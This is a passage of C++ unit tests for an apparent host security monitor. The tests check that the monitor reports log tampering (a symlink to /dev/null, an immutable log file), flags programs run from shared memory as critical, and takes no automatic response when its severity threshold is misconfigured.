    EXPECT_EQ(QFileInfo(dataDir() + QLatin1Char('/') + aside.front()).symLinkTarget(), QStringLiteral("/dev/null"));
}

TEST_F(BlindScenario, AnImmutableLogIsMadeWritableAgainAndSaysSo)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root can make a file immutable";
    startEngine();
    {
        const int fd = ::open(QFile::encodeName(logFile()).constData(), O_RDONLY | O_CLOEXEC);
        ASSERT_GE(fd, 0);
        // The ioctl writes an int; the flags are read first so only the immutable bit is added.
        int flags = 0;
        ASSERT_EQ(::ioctl(fd, FS_IOC_GETFLAGS, &flags), 0);
        flags |= FS_IMMUTABLE_FL;
        const int set = ::ioctl(fd, FS_IOC_SETFLAGS, &flags);
        ::close(fd);
        if (set != 0)
            GTEST_SKIP() << "this file system has no immutable attribute";
    }
    // A new finding forces a write to the immutable log.
    const qint64 pid = runFromSharedMemory();
    waitForTitle(QStringLiteral("Program run from shared memory"), pid);
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Alert log tampered with"); });
    EXPECT_TRUE(a.detail.contains(QStringLiteral("immutable"))) << a.detail.toStdString();
}

TEST_F(BlindScenario, AThresholdThatNamesNoSeverityMeansNoResponseAtAll)
{
    GuardConfig c;
    c.autoResponseEnabled = true;
    // "Urgent" names no severity; the engine warns about it and makes no response to any finding.
    c.autoResponseMinSeverity = QStringLiteral("Urgent");
    c.autoKillOnCritical = true;
    writeConfig(c);
    startEngine();
    const Alert warn = waitFor([](const Alert& x) { return x.title == QStringLiteral("Configuration rejected"); });
    EXPECT_TRUE(warn.detail.contains(QStringLiteral("\"Urgent\""))) << warn.detail.toStdString();
    const qint64 pid = runFromSharedMemory();
    const Alert a = waitForTitle(QStringLiteral("Program run from shared memory"), pid);
    EXPECT_EQ(a.severity, Severity::critical);
    // No Action line at all, though the finding is critical and kill on critical is on.
    EXPECT_FALSE(a.detail.contains(QStringLiteral("Action:"))) << a.detail.toStdString();
    const char state = procState(pid);
    // The program is left alone, sleeping ('S') or running ('R').
    EXPECT_TRUE(state == 'S' || state == 'R') << "left alone, state " << state;
}
